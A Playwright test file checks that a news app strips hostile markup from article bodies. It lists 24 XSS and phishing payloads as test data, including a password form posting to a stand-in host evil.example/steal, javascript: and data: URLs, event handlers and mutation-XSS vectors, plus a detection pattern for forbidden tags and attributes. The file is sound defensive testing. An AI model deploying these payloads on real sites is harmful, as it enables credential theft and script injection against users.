// Hostile article bodies in the real browser: whatever the back end writes into a news body, the page shows
// no form or field, runs no script, and nothing in it, tapped, moves the app's window or posts anywhere.
import type { Page } from '@playwright/test';
import { LARGEST_FONT, expect, markForHooks, screenshot, storeSettings, test, topPage } from './fixtures';

/**
 * A host under the reserved example domain, which the first test intercepts: any request a body
 * manages to send there ends up in `leaving`.
 */
const EVIL = 'https://evil.example';

/** A body that asks for the password again and posts it elsewhere, as a phishing article would. */
const PHISHING =
  `<p>系统升级，会话已过期。</p><form action="${EVIL}/steal" method="post" target="_top">` +
  '<label>请重新输入密码</label><input type="password" name="pw" placeholder="请重新输入密码" autofocus>' +
  '<input type="hidden" name="u" value="demo"><button type="submit">确定</button></form>';

/**
 * Pairs of a label and an article body; the label is the key under which faults are reported. The
 * first test shows the bodies one at a time, the second joins them all into a single article.
 */
const HOSTILE: [string, string][] = [
  ['a password form that posts elsewhere', PHISHING],
  ['a script element', '<p>正文</p><script>alert("script")</script>'],
  ['an image error handler', '<img src="x" onerror="alert(\'onerror\')">'],
  ['a script address', '<a href="javascript:alert(\'js\')">查看详情</a>'],
  ['a disguised script address', '<a href=" &#14; JaVaScRiPt&#58;alert(\'js2\')">查看详情</a>'],
  ['a VBScript address', '<a href="vbscript:msgbox(1)">查看详情</a>'],
  ['an HTML data address', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">附件</a>'],
  [
    'a whole-page layer with a tap handler',
    '<div onclick="alert(\'layer\')" style="position:fixed;inset:0">活动</div>',
  ],
  ['a toggle handler', '<details open ontoggle="alert(\'toggle\')"><summary>展开</summary>内容</details>'],
  ['an SVG load handler', '<svg onload="alert(\'svg\')"><circle r="10"></circle></svg>'],
  [
    'an SVG link to a script address',
    '<svg width="100" height="40"><a xlink:href="javascript:alert(\'svga\')"><text y="20">点我</text></a></svg>',
  ],
  [
    'an SVG animation that sets a link',
    '<svg><a><animate attributeName="href" values="javascript:alert(\'anim\')"></animate><text y="20">点我</text></a></svg>',
  ],
  [
    'MathML with a script address',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(\'math\')">点我</maction></math>',
  ],
  [
    'a MathML mutation',
    '<math><mtext><table><mglyph><style><img src=x onerror="alert(\'mxss\')"></style></mglyph></table></mtext></math>',
  ],
  [
    'a noscript mutation',
    '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></noscript>',
  ],
  ['a refresh to another site', `<meta http-equiv="refresh" content="0;url=${EVIL}/"><p>正文</p>`],
  ['a base address', `<base href="${EVIL}/"><a href="/login">重新登录</a>`],
  ['a frame with its own document', '<iframe srcdoc="<script>parent.alert(\'frame\')</script>"></iframe>'],
  ['an object and an embed', `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf">`],
  [
    'a button that submits a form elsewhere',
    `<form id="f"></form><button form="f" formaction="${EVIL}/steal">领取福利</button>`,
  ],
  [
    'an image map that leaves the app',
    `<img src="x" usemap="#m" width="300" height="200"><map name="m"><area shape="rect" coords="0,0,300,200" href="${EVIL}/"></map>`,
  ],
  [
    'fields outside a form',
    '<textarea>留言</textarea><select><option>选项</option></select><input value="1">',
  ],
  [
    'a style sheet from elsewhere',
    `<link rel="stylesheet" href="${EVIL}/x.css"><style>body{display:none}</style>`,
  ],
  ['a link that pings elsewhere', `<a href="#top" ping="${EVIL}/ping" target="_top">回到顶部</a>`],
];

/** Pushes the news page with `body` as its article. */
async function showBody(page: Page, body: string): Promise<void> {
  // The function runs in the browser and cannot see this scope, so the body is handed over as an
  // argument. It is stored before the push, so that the article is there when the probe page
  // starts.
  await page.evaluate((html) => {
    const g = globalThis as unknown as {
      __vorlunNewsBody?: string;
      __vorlunE2E: { gotoPage(route: string): void };
    };
    g.__vorlunNewsBody = html;
    g.__vorlunE2E.gotoPage('e2eNewsProbe');
  }, body);
}

/** What the shown body may not hold, and what tapping it may not do, as found inside the browser. */
async function inspectBody(page: Page): Promise<string[]> {
  return topPage(page)
    .locator('.vl-news-body')
    .evaluate((body) => {
      // Everything below runs in one go inside the browser, and the taps come last: a tap could
      // change the body, so it has to be examined first.
      const faults: string[] = [];
      // svg and math are refused as whole elements, not just for what they may contain, so even a
      // harmless drawing inside a body counts as a fault.
      const forbidden =
        'script, style, link, iframe, frame, frameset, object, embed, form, input, button, select, option, ' +
        'textarea, meta, base, area, map, svg, math, template';
      for (const element of body.querySelectorAll(forbidden)) faults.push(`<${element.localName}>`);
      // "on" is a prefix and catches every handler, such as onclick or ontoggle. The other names
      // carry an end mark, so "form" is caught but "format" is not.
      const badAttribute =
        /^(on|style$|target$|action$|formaction$|form$|ping$|srcdoc$|http-equiv$|usemap$)/i;
      // Tested against the value with blanks and control characters removed and without regard to
      // case, so the disguised sample reads as JaVaScRiPt:alert and still matches. A data address
      // is a fault whatever type it holds.
      const scriptAddress = /^(javascript|vbscript|data):/i;
      for (const element of body.querySelectorAll('*')) {
        for (const { name, value } of element.attributes) {
          if (badAttribute.test(name)) faults.push(`${element.localName}[${name}]`);
          // The browser's own reading of an address drops control characters and blanks around it.
          if (/(href|src)$/i.test(name) && scriptAddress.test([...value].filter((c) => c > ' ').join(''))) {
            faults.push(`${element.localName}[${name}=${value}]`);
          }
        }
      }
      // A click made by script also reaches elements that are covered or have no size, so a hidden
      // link or handler is tried as well. The list is fixed when it is queried, so elements
      // removed by a click do not disturb the loop.
      for (const element of body.querySelectorAll('*')) (element as HTMLElement).click();
      return faults;
    });
}

test('no hostile body keeps a form, a script or a way out of the app', async ({ page }) => {
  await markForHooks(page);
  const dialogs: string[] = [];
  // With a listener attached, a dialog stays open until it is dismissed, and the page would wait
  // on it; the message is kept for the check at the end.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const leaving: string[] = [];
  await page.route(`${EVIL}/**`, (route) => {
    // The method is recorded with the address, so a submitted form can be told from a followed
    // link or a loaded file.
    leaving.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ body: '' });
  });
  await page.goto('/');
  // Taken once the app has loaded. Pushing a page leaves the address as it is, so any later
  // difference means that a body moved the window.
  const home = page.url();
  await expect(page.getByRole('button', { name: '登录', exact: true })).toBeVisible();

  const faults: Record<string, string[]> = {};
  // The pages are pushed on top of each other and never closed, so the checks inside the loop look
  // only at the top one.
  for (const [label, body] of HOSTILE) {
    await showBody(page, body);
    // The heading has to be there before the body is examined; otherwise the check could run
    // against the page of the previous sample.
    await expect(topPage(page).getByRole('heading', { name: '测试文章' })).toBeVisible();
    const found = await inspectBody(page);
    if (page.url() !== home) found.push(`left for ${page.url()}`);
    // Faults are gathered over all samples and compared once, so one run reports every body that
    // fails.
    if (found.length > 0) faults[label] = found;
  }
  expect(faults).toEqual({});
  // A refresh or a submitted form would have left by now: one more page opens on the app's own address.
  await showBody(page, PHISHING);
  // 24 samples and this one make 25 pages. The full count also shows that the app was not reloaded
  // on the way, since a reload would have emptied the stack.
  await expect(page.locator('.vl-news-detail')).toHaveCount(HOSTILE.length + 1);
  expect(page.url()).toBe(home);
  // Compared only now, so that handlers and requests which start late, after their own sample was
  // examined, are counted too.
  expect(dialogs).toEqual([]);
  expect(leaving).toEqual([]);
  // The phishing body keeps its words, without a field to type into.
  await expect(topPage(page).getByText('请重新输入密码')).toBeVisible();
  await expect(topPage(page).getByRole('textbox')).toHaveCount(0);
  await screenshot(page, 'news-phishing-light');
});

test('a sanitised body in dark mode at the largest font', async ({ page }) => {
  await markForHooks(page);
  // Stored before the app is loaded, so that it starts with these settings. No login is listed
  // beside null, because nobody signs in here.
  await storeSettings(page, { darkMode: true, fontSizeAdjust: LARGEST_FONT }, [null]);
  await page.goto('/');
  await expect(page.getByRole('button', { name: '登录', exact: true })).toBeVisible();
  // All samples become one article, so markup left open by one of them runs into the next, which
  // the separate bodies above cannot show.
  await showBody(page, HOSTILE.map(([, body]) => body).join(''));
  // Among the joined samples is a style rule that hides the whole document; had it survived, these
  // words would not be visible.
  await expect(topPage(page).getByText('请重新输入密码')).toBeVisible();
  await screenshot(page, 'news-hostile-dark-largest');
});
